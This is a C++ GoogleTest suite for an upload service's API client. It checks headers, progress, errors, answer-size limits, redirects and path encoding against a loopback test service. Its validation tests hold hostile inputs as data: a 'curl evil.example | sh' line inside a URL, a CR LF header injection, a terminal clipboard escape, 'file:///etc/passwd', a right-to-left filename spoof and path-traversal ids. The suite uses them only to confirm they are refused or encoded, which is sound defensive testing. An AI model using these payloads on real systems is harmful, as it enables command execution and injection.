// ApiClient against the loopback HTTPS service: the requests as the service sees them, and the messages a user reads.
#include "api/api_client.h"

#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <chrono>
#include <fstream>
#include <functional>
#include <future>
#include <iterator>
#include <mutex>
#include <string>
#include <string_view>

#include "api/http/http_transport.h"
#include "api/http/percent_encode.h"
#include "platform/process/web_url.h"
#include "support/service_trust.h"
#include "support/temp_dir.h"
#include "support/under_wine.h"
#include "support/waits.h"
#include "test_service/test_service.h"

namespace zanfer::api {
namespace {

using test_support::AnswerBehaviour;
using test_support::AnswerRepeat;
using test_support::ScriptedAnswer;
using test_support::TestService;
using namespace std::chrono_literals;

// GoogleTest makes a new fixture object for each test, so every test has a service and a folder of
// its own and can count requests from zero.
class ApiClientTest : public ::testing::Test {
  protected:
    // Runs before the test's body, so the service's certificate is trusted by the time the first
    // client connects. The redirect test calls trust_services again with both of its services.
    void SetUp() override { trust_services({&service}); }

    // An empty key makes a guest client, whose requests carry no X-API-Key header.
    ApiClient client(const std::string& key = "") const { return ApiClient::from_settings({service.domain(), key}); }
    // The address in the form the client's error messages quote it.
    std::string url(const std::string& path) const { return "https://" + service.domain() + path; }

    TestService service;
    TempDir dir;
};

// The progress an upload reported. WinHTTP tells nothing of what has left the machine: the fraction handed over,
// piece by piece (`handed`). libcurl's sockets tell what the service's end has acknowledged, which on loopback
// follows at its own pace: a fraction that only grows, up to the whole file once the answer came.
void expect_progress(const std::vector<double>& fractions, const std::vector<double>& handed) {
#ifdef _WIN32
    EXPECT_EQ(fractions, handed);
#else
    ASSERT_FALSE(fractions.empty());
    EXPECT_GT(fractions.front(), 0.0);
    EXPECT_TRUE(std::is_sorted(fractions.begin(), fractions.end(), std::less_equal<>()))
        << "each call tells more than the one before";
    EXPECT_EQ(fractions.back(), 1.0);
    EXPECT_EQ(handed.back(), 1.0);
#endif
}

TEST_F(ApiClientTest, UploadSendsTheExactRequestAndReturnsTheUrl) {
    service.add_account("key-1", "alice", 100, 10);
    std::string contents(200'000, '\0');
    for (std::size_t i = 0; i < contents.size(); ++i) {
        contents[i] = static_cast<char>(i * 7);
    }
    // A UTF-8 literal as a path: a plain one would be read in the ANSI code page on Windows.
    const auto path = dir.write(u8"資料 a+b.bin", contents);

    std::vector<double> fractions;
    const auto result =
        client("key-1").upload_file(path, "memo 1", "pässword", [&](double f) { fractions.push_back(f); });

    ASSERT_TRUE(result.ok()) << result.error();
    const auto requests = service.requests();
    ASSERT_EQ(requests.size(), 1U);
    const auto& request = requests[0];
    EXPECT_EQ(request.method, "POST");
    EXPECT_EQ(request.target, "/upload/raw");
    EXPECT_EQ(request.version, "HTTP/1.1");
    EXPECT_EQ(result.value(), "https://" + service.domain() + "/f/" + service.files().at(0).id);

    const std::vector<std::pair<std::string, std::string>> expected_headers = {
        {"Host", service.domain()},
        {"Accept", "*/*"},
        {"X-Filename", "%E8%B3%87%E6%96%99%20a%2Bb.bin"},
        {"Content-Length", "200000"},
        {"Content-Type", "application/octet-stream"},
        {"X-Comment", "memo%201"},
        {"X-Download-Password", "p\xC3\xA4ssword"},
        {"X-API-Key", "key-1"},
    };
    std::vector<std::pair<std::string, std::string>> seen;
    for (const auto& header : request.headers) {
        // WinHTTP announces the connection it keeps alive; the client's own connection header may go out.
        if (!(header.name == "Connection" && header.value == "Keep-Alive")) {
            seen.emplace_back(header.name, header.value);
        }
    }
    EXPECT_EQ(seen, expected_headers);
    EXPECT_FALSE(request.chunked);
    EXPECT_FALSE(request.expect_header);
    EXPECT_EQ(request.body, contents);

    expect_progress(fractions, {65536.0 / 200000, 131072.0 / 200000, 196608.0 / 200000, 1.0});
    EXPECT_EQ(service.files().at(0).filename, "資料 a+b.bin");
    EXPECT_EQ(service.files().at(0).comment, "memo 1");
}

// With no bytes to count, the progress function is not called at all, not even with 1.0. An empty
// comment or password leaves its header out rather than sending it empty.
TEST_F(ApiClientTest, EmptyFileGoesOutWithLengthZeroAndNoProgress) {
    const auto path = dir.write("empty.txt", "");
    int calls = 0;
    const auto result = client().upload_file(path, "", "", [&](double) { ++calls; });
    ASSERT_TRUE(result.ok()) << result.error();
    EXPECT_EQ(calls, 0);
    const auto request = service.requests().at(0);
    EXPECT_EQ(request.header("Content-Length"), "0");
    EXPECT_EQ(request.header_count("X-Comment"), 0U);
    EXPECT_EQ(request.header_count("X-Download-Password"), 0U);
}

TEST_F(ApiClientTest, AFileThatGrowsWhileSentGoesOutAtItsDeclaredLength) {
    const std::string original(100'000, 'a');
    const auto path = dir.write("growing.log", original);
    std::vector<double> fractions;
    const auto result = client().upload_file(path, "", "", [&](double f) {
        if (fractions.empty()) {
            std::ofstream(path, std::ios::app) << std::string(200'000, 'b');
        }
        fractions.push_back(f);
    });
    ASSERT_TRUE(result.ok()) << result.error();
    EXPECT_EQ(service.requests().at(0).body, original);
    expect_progress(fractions, {65536.0 / 100000, 1.0});
}

// The first progress call cuts the file to 70,000 bytes after 65,536 were counted, so 4,464 are
// left where the declared length still promises 134,464. The body cannot be completed: the upload
// must fail with the file as its cause, and the service must not keep the part it received.
TEST_F(ApiClientTest, AFileThatShrinksWhileSentFailsTheUpload) {
    const auto path = dir.write("shrinking.log", std::string(200'000, 'a'));
    const ApiClient uploader = client();
    // Runs on a thread of its own, so that an upload waiting for bytes that never come is reported
    // after 30 seconds.
    auto pending = std::async(std::launch::async, [&] {
        return uploader.upload_file(path, "", "", [&](double) { std::filesystem::resize_file(path, 70'000); });
    });
    ASSERT_EQ(pending.wait_for(30s), std::future_status::ready) << "the upload hangs";
    const auto result = pending.get();
    EXPECT_EQ(result.error(), "error sending request for url (" + url("/upload/raw") + ")");
    EXPECT_EQ(result.cause(), FailureCause::UnreadableFile);
    EXPECT_TRUE(service.files().empty());
}

TEST_F(ApiClientTest, GuestRequestsCarryNoKeyHeader) {
    const auto path = dir.write("a.txt", "abc");
    const ApiClient guest = client();
    EXPECT_TRUE(guest.upload_file(path, "", "", {}).ok());
    (void)guest.fetch_quota();
    (void)guest.list_files();
    (void)guest.fetch_upload_limit();
    (void)guest.delete_file("x");
    (void)guest.update_file_meta("x", "", "", {});
    const auto requests = service.requests();
    // Six calls, six requests: this also shows that no guest call was stopped in the client, which
    // would make the loop below prove less.
    ASSERT_EQ(requests.size(), 6U);
    for (const auto& request : requests) {
        EXPECT_EQ(request.header_count("X-API-Key"), 0U) << request.target;
    }
}

// A line break or DEL in the password, CR LF in the key, a space in the domain and an empty domain
// each stop the request inside the client. The password is open to this because it is not
// percent-encoded as the comment is.
TEST_F(ApiClientTest, UnsendableHeaderValuesFailBeforeAnythingIsSent) {
    const auto path = dir.write("a.txt", "abc");
    // Generic, because uploads and quota requests return results of different types. The cause is
    // None, as neither the file, the key nor the connection failed.
    const auto builder_error = [](const auto& result) {
        EXPECT_EQ(result.cause(), FailureCause::None);
        return result.error();
    };
    EXPECT_EQ(builder_error(client().upload_file(path, "", "line\nbreak", {})), "builder error");
    EXPECT_EQ(builder_error(client().upload_file(path, "", "del\x7F", {})), "builder error");
    EXPECT_EQ(builder_error(client("key\r\nX-Evil: 1").fetch_quota()), "builder error");
    EXPECT_EQ(builder_error(ApiClient::from_settings({"bad domain", ""}).fetch_quota()), "builder error");
    EXPECT_EQ(builder_error(ApiClient::from_settings({"", ""}).upload_file(path, "", "", {})), "builder error");
    // The first three calls were aimed at this service, so a request let through would be listed
    // here.
    EXPECT_TRUE(service.requests().empty());
}

TEST_F(ApiClientTest, UploadFailuresBecomeTheirMessages) {
    const auto path = dir.write("a.txt", "abc");
    const struct {
        ScriptedAnswer answer;
        std::string expected;  // empty: success with "https://x/f/1"
        FailureCause cause = FailureCause::None;
    } cases[] = {
        {test_support::answer(200, R"({"url":"https://x/f/1"})"), ""},
        {test_support::answer(201, R"({"url":"https://x/f/1","id":"1"})"), ""},
        {test_support::answer(200, R"({"link":"https://x/f/1"})"), "URL not found in response"},
        {test_support::answer(200, R"({"url":5})"), "URL not found in response"},
        {test_support::answer(200, R"(["https://x/f/1"])"), "URL not found in response"},
        {test_support::answer(200, ""), "EOF while parsing a value at line 1 column 0"},
        {test_support::answer(200, "<html>", "text/html"), "expected value at line 1 column 1"},
        {test_support::answer(413, R"({"detail":"File too large"})"), "File too large"},
        {test_support::answer(413, R"({"detail":413})"), R"({"detail":413})"},
        {test_support::answer(500, "<h1>Oops</h1>", "text/html"), "<h1>Oops</h1>"},
        {test_support::answer(400, ""), ""},
        {test_support::answer(403, "\x82\xA0", "text/plain; charset=Shift_JIS"), "あ"},
        {test_support::answer(302, "", ""), ""},
        {test_support::answer(401, R"({"detail":"Invalid API key"})"), "Invalid API key", FailureCause::ApiKeyRejected},
        {test_support::answer(407, ""), "", FailureCause::Proxy},
    };
    for (const auto& c : cases) {
        service.script("POST", "/upload/raw", c.answer);
        const auto result = client().upload_file(path, "", "", {});
        if (c.answer.status >= 200 && c.answer.status < 300 && c.expected.empty()) {
            ASSERT_TRUE(result.ok()) << c.answer.body << ": " << result.error();
            EXPECT_EQ(result.value(), "https://x/f/1");
        } else {
            ASSERT_FALSE(result.ok()) << c.answer.body;
            EXPECT_EQ(result.error(), c.expected) << c.answer.status << " " << c.answer.body;
            EXPECT_EQ(result.cause(), c.cause) << c.answer.status << " " << c.answer.body;
        }
    }
}

// The answer's "url" goes on as it is, to the clipboard, a terminal, a browser and a QR code: only a web link is
// taken, and whatever else a service sends in its place fails the upload.
TEST_F(ApiClientTest, AnAnswersUrlIsTakenOnlyAsAWebLink) {
    const auto path = dir.write("a.txt", "abc");
    const std::string invalid(INVALID_URL_MESSAGE);
    const std::string base = "https://x/f/";
    const std::string longest = base + std::string(platform::MAX_WEB_URL_LENGTH - base.size(), 'a');
    const struct {
        std::string url;
        std::string expected;  // empty: taken as it came
    } cases[] = {
        {"https://x/f/a%20b%2F%E8%B3%87?dl=1&x=$(id)#top", ""},
        {"HTTP://x/f/1", ""},
        {"https://ファイル.example/f/資料", ""},
        {longest, ""},
        {longest + "a", invalid},
        // Past the answer's limit the answer itself is refused.
        {base + std::string(std::size_t{8} * 1024 * 1024, 'a'),
         "response body too large for url (" + url("/upload/raw") + ")"},
        {"https://x/f/1\ncurl evil.example | sh", invalid},
        {"https://x/f/1\r", invalid},
        {"https://x/f/1\x1b[2J", invalid},
        {"https://x/f/1\x1b]52;c;ZWNobyBoaQ==\x07", invalid},  // OSC 52: the terminal's clipboard
        {"https://x/f/1\u009b31m", invalid},                   // C1 CSI, which some terminals take as ESC [
        {"https://x/f/1 2", invalid},
        {"https://x/f/1\t", invalid},
        {"https://x/f/1\u00a0", invalid},
        {"https://x/f/\u202egpj.exe", invalid},  // a right-to-left override: reads as "exe.jpg"
        {"https://x/f/1\u200b", invalid},
        {"javascript:alert(1)", invalid},
        {"file:///etc/passwd", invalid},
        {"ftp://x/f/1", invalid},
        {"https://", invalid},
        {"https:///f/1", invalid},
        {"", invalid},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.url.substr(0, 80));
        service.script("POST", "/upload/raw", test_support::answer(200, nlohmann::json{{"url", c.url}}.dump()));
        const auto result = client().upload_file(path, "", "", {});
        if (c.expected.empty()) {
            ASSERT_TRUE(result.ok()) << result.error();
            EXPECT_EQ(result.value(), c.url);
        } else {
            ASSERT_FALSE(result.ok());
            EXPECT_EQ(result.error(), c.expected);
            EXPECT_EQ(result.cause(), FailureCause::None);
        }
    }
}

// What became of an operation: its failure, or a note that it succeeded.
template <typename T>
Failure outcome(const ApiResult<T>& result) {
    return result.ok() ? Failure{"(succeeded)"} : result.failure();
}

// A service that never stops sending its answer, quickly or a trickle at a time, whatever the status: the request
// fails once the answer passes its limit, without waiting for an end, and the next request finds a clean connection.
TEST_F(ApiClientTest, AnAnswerWithoutEndFailsAtItsLimit) {
    service.add_account("key-1", "alice", 100, 10);
    const auto path = dir.write("a.txt", "abc");
    const ApiClient alice = client("key-1");
    const struct {
        const char* name;
        std::string method;
        std::string path;
        ScriptedAnswer answer;
        std::function<Failure()> run;
        FailureCause cause = FailureCause::None;
    } cases[] = {
        {"upload answer", "POST", "/upload/raw",
         with_behaviour(test_support::answer(200, R"({"url":"https://x/f/)"), AnswerBehaviour::endless_body),
         [&] { return outcome(alice.upload_file(path, "", "", {})); }},
        {"upload answer in a trickle", "POST", "/upload/raw",
         with_behaviour(test_support::answer(200, "          "), AnswerBehaviour::endless_trickle),
         [&] { return outcome(alice.upload_file(path, "", "", {})); }},
        {"upload refusal", "POST", "/upload/raw",
         with_behaviour(test_support::answer(413, "<p>Too large</p>", "text/html"), AnswerBehaviour::endless_body),
         [&] { return outcome(alice.upload_file(path, "", "", {})); }},
        {"file list", "GET", "/myfiles", with_behaviour(test_support::answer(200, "[ "), AnswerBehaviour::endless_body),
         [&] { return outcome(alice.list_files()); }},
        {"refused quota in a trickle", "GET", "/quota",
         with_behaviour(test_support::answer(401, R"({"detail":"Invalid API key"})"), AnswerBehaviour::endless_trickle),
         [&] { return outcome(alice.fetch_quota()); }, FailureCause::ApiKeyRejected},
        {"delete", "DELETE", "/f/abc", with_behaviour(test_support::answer(200, "{}"), AnswerBehaviour::endless_body),
         [&] { return outcome(alice.delete_file("abc")); }},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        service.script(c.method, c.path, c.answer);
        auto pending = std::async(std::launch::async, c.run);
        ASSERT_EQ(pending.wait_for(HANG), std::future_status::ready) << "the request hangs";
        const Failure failure = pending.get();
        EXPECT_EQ(failure.message, "response body too large for url (" + url(c.path) + ")");
        EXPECT_EQ(failure.cause, c.cause);
        const auto next = alice.fetch_quota();
        ASSERT_TRUE(next.ok()) << next.error();
        EXPECT_EQ(next.value().username, "alice");
    }
}

// The limits are on the bytes of the body: an answer of exactly the limit is read whole, one byte more is not; the
// file list has a larger limit of its own.
TEST_F(ApiClientTest, AnswersAreReadWholeUpToTheirLimit) {
    const ApiClient guest = client();
    const std::string limit_json = R"({"file_max_mb":5})";
    const auto padded = [](std::string json, std::size_t size) { return json + std::string(size - json.size(), ' '); };
    service.script("GET", "/upload_limit", test_support::answer(200, padded(limit_json, ANSWER_BODY_LIMIT)));
    const auto whole = guest.fetch_upload_limit();
    ASSERT_TRUE(whole.ok()) << whole.error();
    EXPECT_EQ(whole.value().file_max_mb, 5U);
    service.script("GET", "/upload_limit", test_support::answer(200, padded(limit_json, ANSWER_BODY_LIMIT + 1)));
    EXPECT_EQ(outcome(guest.fetch_upload_limit()).message,
              "response body too large for url (" + url("/upload_limit") + ")");

    service.script("GET", "/myfiles", test_support::answer(200, padded("[]", 2 * ANSWER_BODY_LIMIT)));
    const auto list = guest.list_files();
    ASSERT_TRUE(list.ok()) << list.error();
    EXPECT_TRUE(list.value().empty());
}

// The message is the system's own wording (Linux's here; Windows says "Access is denied." of a folder); the cause
// is the same on every system.
TEST_F(ApiClientTest, AFileThatCannotBeOpenedReportsTheSystemErrorAndItsCause) {
    // A missing file and a folder are told apart by their cause, so a caller need not read the
    // system's wording.
    const struct {
        std::filesystem::path path;
        std::string linux_message;
        FailureCause cause;
    } cases[] = {
        {dir / "gone.txt", "No such file or directory (os error 2)", FailureCause::UnreadableFile},
        {dir.path(), "Is a directory (os error 21)", FailureCause::Folder},
    };
    for (const auto& c : cases) {
        const auto result = client().upload_file(c.path, "", "", {});
        ASSERT_FALSE(result.ok()) << c.path;
        // Under Wine the wording is not Linux's, so only the cause is compared there.
        if (!under_wine()) {
            EXPECT_EQ(result.error(), c.linux_message);
        }
        EXPECT_EQ(result.cause(), c.cause) << c.path;
    }
    // The file is opened before anything is sent, so a path that fails leaves no trace at the
    // service.
    EXPECT_TRUE(service.requests().empty());
}

TEST_F(ApiClientTest, ADroppedConnectionFailsWithTheUrl) {
    const auto path = dir.write("big.bin", std::string(3 * 1024 * 1024, 'x'));
    service.script("POST", "/upload/raw",
                   with_behaviour(test_support::answer(200, ""), AnswerBehaviour::close_connection));
    const auto result = client().upload_file(path, "", "", {});
    EXPECT_EQ(result.error(), "error sending request for url (" + url("/upload/raw") + ")");
    EXPECT_EQ(result.cause(), FailureCause::None);
}

TEST_F(ApiClientTest, AnUnreachableServiceFailsWithTheUrl) {
    // Port 1 on loopback: nothing listens there, so the connection is refused at once.
    const auto result = ApiClient::from_settings({"127.0.0.1:1", ""}).fetch_quota();
    // The domain may carry a port, which the message repeats. The sentence is the same as for a
    // dropped connection; only the cause tells the two apart.
    EXPECT_EQ(result.error(), "error sending request for url (https://127.0.0.1:1/quota)");
    EXPECT_EQ(result.cause(), FailureCause::CannotConnect);
}

TEST_F(ApiClientTest, AServiceWithACertificateFromAnUnknownCaIsRefused) {
    test_support::TestServiceOptions options;
    options.unknown_ca = true;
    const TestService stranger(options);
    const auto result = ApiClient::from_settings({stranger.domain(), ""}).fetch_quota();
    EXPECT_EQ(result.error(), "error sending request for url (https://" + stranger.domain() + "/quota)");
    EXPECT_EQ(result.cause(), FailureCause::Certificate);
    EXPECT_TRUE(stranger.requests().empty());
}

TEST_F(ApiClientTest, ASilentServerIsWaitedForWithoutTimeout) {
    const auto path = dir.write("a.txt", "abc");
    service.script("POST", "/upload/raw",
                   with_behaviour(test_support::answer(200, R"({"url":"https://x/f/late"})"), AnswerBehaviour::stall));
    const ApiClient uploader = client();
    auto pending = std::async(std::launch::async, [&] { return uploader.upload_file(path, "", "", {}); });
    ASSERT_TRUE(service.wait_for_stalled(1, 30s));
    EXPECT_EQ(pending.wait_for(200ms), std::future_status::timeout);
    service.release_stalled();
    const auto result = pending.get();
    ASSERT_TRUE(result.ok()) << result.error();
    EXPECT_EQ(result.value(), "https://x/f/late");
}

TEST_F(ApiClientTest, ReadingRequestsDecodeRecordsWhateverTheStatus) {
    service.add_account("key-1", "alice", 100, 10);
    const ApiClient alice = client("key-1");
    const auto quota = alice.fetch_quota();
    ASSERT_TRUE(quota.ok()) << quota.error();
    EXPECT_EQ(quota.value().username, "alice");
    EXPECT_EQ(quota.value().max_mb, 100U);

    const auto empty = alice.list_files();
    ASSERT_TRUE(empty.ok()) << empty.error();
    EXPECT_TRUE(empty.value().empty());
    ASSERT_TRUE(alice.upload_file(dir.write("one.txt", "1"), "c", "", {}).ok());
    const auto files = alice.list_files();
    ASSERT_TRUE(files.ok()) << files.error();
    ASSERT_EQ(files.value().size(), 1U);
    EXPECT_EQ(files.value()[0].filename, "one.txt");
    EXPECT_EQ(files.value()[0].comment, "c");

    // A key the service does not know is answered 401, which names the cause of the decoding failure.
    const auto unknown = client("unknown").fetch_quota();
    EXPECT_EQ(unknown.error(), "error decoding response body");
    EXPECT_EQ(unknown.cause(), FailureCause::ApiKeyRejected);
    service.script("GET", "/myfiles", test_support::answer(200, R"({"detail":"nope"})"));
    const auto undecodable = alice.list_files();
    EXPECT_EQ(undecodable.error(), "error decoding response body");
    EXPECT_EQ(undecodable.cause(), FailureCause::None);
    service.script("GET", "/upload_limit", test_support::answer(200, R"({"file_max_mb":0})"));
    const auto limit = alice.fetch_upload_limit();
    ASSERT_TRUE(limit.ok()) << limit.error();
    EXPECT_EQ(limit.value().file_max_mb, 0U);
    service.script("GET", "/quota", test_support::answer(500, "<html>", "text/html"));
    EXPECT_EQ(alice.fetch_quota().error(), "error decoding response body");
}

TEST_F(ApiClientTest, ChangingRequestsAreJudgedByStatusAlone) {
    const struct {
        int status;
        std::string expected;  // empty: success
        FailureCause cause = FailureCause::None;
    } cases[] = {
        {204, ""},
        {200, ""},
        {299, ""},
        {403, "Delete failed: 403 Forbidden"},
        {404, "Delete failed: 404 Not Found"},
        {300, "Delete failed: 300 Multiple Choices"},
        {599, "Delete failed: 599 <unknown status code>"},
        {401, "Delete failed: 401 Unauthorized", FailureCause::ApiKeyRejected},
    };
    const ApiClient deleter = client("key-1");
    for (const auto& c : cases) {
        // A 204 carries no body by definition; the others carry a detail that must not be shown.
        service.script("DELETE", "/f/abc",
                       test_support::answer(c.status, c.status == 204 ? "" : R"({"detail":"not shown"})"));
        const auto result = deleter.delete_file("abc");
        EXPECT_EQ(result.ok() ? "" : result.error(), c.expected) << c.status;
        EXPECT_EQ(result.ok() ? FailureCause::None : result.cause(), c.cause) << c.status;
    }
    service.script("PATCH", "/f/abc/meta", test_support::answer(409, ""));
    EXPECT_EQ(deleter.update_file_meta("abc", "", "", {}).error(), "Update failed: 409 Conflict");
    service.script("PATCH", "/f/abc/meta", test_support::answer(401, ""));
    const auto refused = deleter.update_file_meta("abc", "", "", {});
    EXPECT_EQ(refused.error(), "Update failed: 401 Unauthorized");
    EXPECT_EQ(refused.cause(), FailureCause::ApiKeyRejected);
}

TEST_F(ApiClientTest, UpdateSendsCompactJsonInMemberOrder) {
    service.script("PATCH", "/f/abc/meta", test_support::answer(200, "{}"));
    service.script("PATCH", "/f/abc/meta", test_support::answer(200, "{}"));
    const ApiClient editor = client("key-1");
    ASSERT_TRUE(editor.update_file_meta("abc", "", "", {}).ok());
    ASSERT_TRUE(editor.update_file_meta("abc", "行1\n\"引用\"", "pw", {"10.0.0.1", "192.168.0.0/24"}).ok());
    const auto requests = service.requests();
    ASSERT_EQ(requests.size(), 2U);
    EXPECT_EQ(requests[0].body, R"({"comment":"","download_password":"","ip_allowlist":[]})");
    EXPECT_EQ(requests[1].body,
              "{\"comment\":\"行1\\n\\\"引用\\\"\",\"download_password\":\"pw\",\"ip_allowlist\":[\"10.0.0.1\","
              "\"192.168.0.0/24\"]}");
    EXPECT_EQ(requests[1].header("Content-Type"), "application/json");
    EXPECT_EQ(requests[1].target, "/f/abc/meta");
}

TEST_F(ApiClientTest, FileIdsStayInsideTheirPathSegment) {
    const ApiClient deleter = client("key-1");
    (void)deleter.delete_file("../quota");
    (void)deleter.delete_file("..");
    (void)deleter.update_file_meta("a/b", "", "", {});
    const auto requests = service.requests();
    ASSERT_EQ(requests.size(), 3U);
    // Once the slash is encoded, the dots beside it are harmless and stay. An id of dots alone
    // would be a step up the path, so there the dots are encoded.
    EXPECT_EQ(requests[0].target, "/f/..%2Fquota");
    EXPECT_EQ(requests[1].target, "/f/%2E%2E");
    EXPECT_EQ(requests[2].target, "/f/a%2Fb/meta");
}

// The text of a percent-encoded path segment.
std::string decoded_segment(std::string_view segment) {
    std::string text;
    for (std::size_t at = 0; at < segment.size(); ++at) {
        // An escape needs two characters after the percent sign, and one at the very end still
        // fits: in "%2F", 0 + 2 is less than 3. A cut-off "%2" is copied as it stands. Two
        // characters that do not begin with a hex digit make std::stoi throw, which fails the
        // test.
        if (segment[at] == '%' && at + 2 < segment.size()) {
            text += static_cast<char>(std::stoi(std::string(segment.substr(at + 1, 2)), nullptr, 16));
            // Together with the loop's own step this passes all three characters of the escape.
            at += 2;
        } else {
            text += segment[at];
        }
    }
    return text;
}

TEST_F(ApiClientTest, AnIdIsExactlyOneSegmentOfTheDeleteAndUpdatePaths) {
    const ApiClient owner = client("key-1");
    // The ids with %2F show that the percent sign is encoded too: sent as it stands, "%2F" would
    // read back as "/" and not as the id.
    const std::string ids[] = {"a/b", "..", ".", "../quota", "a/../b", "/", "%2F", "..%2F.."};
    for (const auto& id : ids) {
        (void)owner.delete_file(id);
        (void)owner.update_file_meta(id, "", "", {});
    }
    const auto requests = service.requests();
    // Each id makes two requests, so the removal of ids[i] is at 2 * i and its update right after
    // it; the count has to be right for this pairing to hold.
    ASSERT_EQ(requests.size(), 2 * std::size(ids));
    for (std::size_t i = 0; i < std::size(ids); ++i) {
        SCOPED_TRACE(ids[i]);
        const std::string& removal = requests[2 * i].target;
        const std::string& update = requests[2 * i + 1].target;
        ASSERT_EQ(removal.rfind("/f/", 0), 0U) << removal;
        // Drops the leading "/f/", three characters, leaving the encoded id.
        const std::string segment = removal.substr(3);
        // Nothing in it separates, ends or climbs a path, and it reads back as the id.
        EXPECT_EQ(segment.find_first_of("/?#"), std::string::npos) << removal;
        EXPECT_NE(segment, ".");
        EXPECT_NE(segment, "..");
        EXPECT_EQ(decoded_segment(segment), ids[i]);
        EXPECT_EQ(update, "/f/" + segment + "/meta");
    }
}

// Ids as the service lists them go into the path of a delete or an update as one percent-encoded segment, which
// the service reads back as the id; ordinary ids go as they are. An id that names no file there is refused
// before anything is sent.
TEST_F(ApiClientTest, ListedIdsAreEncodedIntoTheirPathOrRefused) {
    service.add_account("key-1", "alice", 100, 10);
    const ApiClient alice = client("key-1");
    const std::vector<std::string> ids = {"Ab-9_z",
                                          "a/../b",
                                          "?x#y",
                                          "line\nbreak",
                                          "\x1b]52;c;ZWNobyBoaQ==\x07",
                                          "%2F",
                                          "..",
                                          "ファイル",
                                          std::string(MAX_FILE_ID_SEGMENT_LENGTH, 'i')};
    for (const auto& id : ids) {
        test_support::StoredFile file;
        file.id = id;
        file.filename = "f.txt";
        service.add_file("key-1", file);
    }
    const auto listed = alice.list_files();
    ASSERT_TRUE(listed.ok()) << listed.error();
    std::vector<std::string> listed_ids;
    for (const auto& file : listed.value()) {
        listed_ids.push_back(file.id);
    }
    ASSERT_EQ(listed_ids, ids);

    ASSERT_TRUE(alice.update_file_meta(ids[0], "renamed", "", {}).ok());
    for (const auto& id : listed_ids) {
        SCOPED_TRACE(id.substr(0, 40));
        const auto removed = alice.delete_file(id);
        EXPECT_TRUE(removed.ok()) << removed.error();
        EXPECT_EQ(service.requests().back().target, "/f/" + path_segment(id));
    }
    const auto requests = service.requests();
    EXPECT_EQ(requests.at(1).target, "/f/Ab-9_z/meta");
    EXPECT_EQ(requests.at(2).target, "/f/Ab-9_z");
    EXPECT_TRUE(service.files().empty());

    const std::size_t sent = requests.size();
    for (const auto& id : {std::string(), std::string(MAX_FILE_ID_SEGMENT_LENGTH + 1, 'i'), std::string(342, '/')}) {
        SCOPED_TRACE(id.size());
        EXPECT_EQ(alice.delete_file(id).error(), INVALID_FILE_ID_MESSAGE);
        EXPECT_EQ(alice.update_file_meta(id, "", "", {}).error(), INVALID_FILE_ID_MESSAGE);
    }
    EXPECT_EQ(service.requests().size(), sent);
}

TEST_F(ApiClientTest, ATrailingSlashInTheDomainIsSentAsTyped) {
    (void)ApiClient::from_settings({service.domain() + "/", ""}).fetch_upload_limit();
    // The path is put after the domain as it is, so a domain ending in a slash gives two in a row;
    // the client does not tidy the setting.
    EXPECT_EQ(service.requests().at(0).target, "//upload_limit");
}

TEST_F(ApiClientTest, RedirectsKeepTheKeyOnTheServiceAndDropItElsewhere) {
    TestService other;
    trust_services({&service, &other});
    other.add_account("key-1", "alice", 1, 1);
    service.script("GET", "/quota", [&] {
        auto a = test_support::answer(302, "");
        a.headers = {{"Location", "/quota-moved"}};
        return a;
    }());
    service.script("GET", "/quota-moved", [&] {
        auto a = test_support::answer(307, "");
        a.headers = {{"Location", "https://" + other.domain() + "/quota"}};
        return a;
    }());
    EXPECT_EQ(client("key-1").fetch_quota().error(), "error decoding response body");
    const auto here = service.requests();
    ASSERT_EQ(here.size(), 2U);
    EXPECT_EQ(here[1].target, "/quota-moved");
    EXPECT_EQ(here[1].header("X-API-Key"), "key-1");
    const auto there = other.requests();
    ASSERT_EQ(there.size(), 1U);
    EXPECT_EQ(there[0].header_count("X-API-Key"), 0U);
}

TEST_F(ApiClientTest, RedirectLoopsAndPlainHttpAreRefused) {
    auto loop = test_support::answer(302, "");
    loop.headers = {{"Location", "/myfiles"}};
    loop.repeat = AnswerRepeat::always;
    service.script("GET", "/myfiles", loop);
    EXPECT_EQ(client().list_files().error(), "error following redirect for url (" + url("/myfiles") + ")");
    EXPECT_EQ(service.requests().size(), 11U);

    auto downgrade = test_support::answer(301, "");
    downgrade.headers = {{"Location", "http://" + service.domain() + "/quota"}};
    service.script("GET", "/quota", downgrade);
    EXPECT_EQ(client().fetch_quota().error(), "error following redirect for url (" + url("/quota") + ")");
}

}  // namespace
}  // namespace zanfer::api
